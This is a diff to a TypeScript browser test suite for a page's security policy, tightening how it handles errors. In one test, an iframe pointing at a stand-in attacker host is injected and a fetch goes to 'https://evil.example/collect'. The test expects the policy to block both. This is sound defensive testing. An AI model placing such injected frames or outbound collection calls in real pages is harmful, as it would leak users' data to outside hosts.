@@ -58,7 +58,10 @@ describe('the page policy', () => {
       const f = document.createElement('iframe')
       f.src = 'https://evil.example/'
       document.body.append(f)
-      await fetch('https://evil.example/collect').catch(() => undefined)
+      // refused by the page's policy: fetch fails with a TypeError
+      await fetch('https://evil.example/collect').catch((e: unknown) => {
+        if (!(e instanceof TypeError)) throw e
+      })
       await new Promise((r) => setTimeout(r, 300))
       return (window as unknown as { __injected?: boolean }).__injected
     })
@@ -105,7 +108,7 @@ describe('the page policy', () => {
           https: false, isMultiLoginSessions: false, isWindowSDK: false, isSandBox: false, isDebug: false,
           autoReconnectNumMax: 0, autoReconnectInterval: 1, isWebRTC: false, isAutoLogin: false,
         })
-        void client.open({ user: 'u1', accessToken: 'token' }).catch(() => undefined)
+        void client.open({ user: 'u1', accessToken: 'token' }).catch((e: unknown) => console.info('the stand-in login ended', e))
       }, chunk)
       await opened
       // the login frame is encoded right after the socket opened
